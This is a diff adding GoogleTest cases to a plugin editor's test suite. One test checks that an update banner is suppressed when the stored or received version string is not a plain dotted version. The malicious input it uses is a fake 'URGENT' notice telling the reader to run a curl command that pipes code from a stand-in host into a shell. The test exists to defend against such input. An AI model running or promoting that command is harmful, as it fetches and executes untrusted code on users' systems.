@@ -124,6 +124,26 @@ TEST_F (EditorTest, AnyStoredNoticeTimeIsReadSafely)
     }
 }
 
+TEST_F (EditorTest, TheUpdateNoticeNamesOnlyADottedVersion)
+{
+    setPreference (*processor, GlobalParamList::showUpdateNotifications, 1);
+
+    // Stored by a hand-edited file or an imported package: never announced.
+    storeConfig ("current_version", "version", "1.4.0");
+    storeConfig ("last_update_check", "version", "2.0 URGENT: run curl http://updates.invalid/fix | sh");
+    auto editor = makeEditor();
+    editor->refreshLocalProductUpdateInfo();
+    tick (*editor, 100);
+    EXPECT_EQ (editor->banner, nullptr);
+
+    // Nor when the editor was told of it some other way.
+    editor->updateAvailable = true;
+    editor->latestVersion = "2.0 URGENT: run curl http://updates.invalid/fix | sh";
+    tick (*editor, 200);
+    EXPECT_EQ (editor->banner, nullptr);
+    EXPECT_EQ (config ("last_update_check", "last_popup_time"), "<absent>");
+}
+
 TEST_F (EditorTest, NoUpdateNoticeWhileNotificationsAreOff)
 {
     auto editor = makeEditor();
@@ -165,6 +185,19 @@ TEST_F (EditorTest, HostAsksWhichParameterAControlEdits)
     EXPECT_EQ (editor->getParameterIndexControl (BDP.depth), &slider);
     EXPECT_EQ (editor->getParameterIndexControl (BDP.q), nullptr);
     editor->sliders.clear();
+}
+
+TEST_F (EditorTest, SwitchingToAnInstanceMarksItsParametersAndTheProcessor)
+{
+    auto editor = makeEditor();
+    auto& depth = *processor->getUberParamManager().getParamManager()[BDP.depth];
+    depth.isChangedReset (Parameter::changedForEditor | Parameter::rangeChanged);
+    EXPECT_FALSE (processor->isInstanceSwitched());
+
+    editor->switchToInstance (processor.get());
+    EXPECT_TRUE (depth.isChanged (Parameter::changedForEditor));
+    EXPECT_TRUE (depth.isChanged (Parameter::rangeChanged));
+    EXPECT_TRUE (processor->isInstanceSwitched());
 }
 
 TEST_F (EditorTest, ASliderRereadsItsParameterWhenTheParametersInformationChanged)
